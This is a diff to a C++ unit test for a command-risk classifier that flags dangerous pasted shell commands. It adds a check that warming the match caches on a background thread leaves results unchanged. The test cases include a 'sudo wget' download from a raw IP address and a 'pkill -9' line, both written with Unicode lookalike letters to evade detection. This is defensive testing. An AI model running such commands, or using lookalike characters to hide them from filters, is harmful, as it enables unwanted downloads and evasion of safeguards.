@@ -1,6 +1,7 @@
 #include <gtest/gtest.h>
 
 #include <string>
+#include <thread>
 
 #include "kelo/core/paste_risk.hpp"
 #include "pattern_set.hpp"
@@ -127,6 +128,16 @@ TEST(ClassifyCommand, Categories) {
       {"\u017fudo wget http://93.184.216.34/x", RiskCategory::Download},
       {"p\u212aill -9 terminal", RiskCategory::Tracks},
   };
+  for (const auto& [text, category] : cases) {
+    EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
+  }
+  // Warming the match caches on another thread, as the program does at
+  // start, changes no answer given meanwhile or after.
+  std::thread warming(warm_paste_risk);
+  for (const auto& [text, category] : cases) {
+    EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
+  }
+  warming.join();
   for (const auto& [text, category] : cases) {
     EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
   }
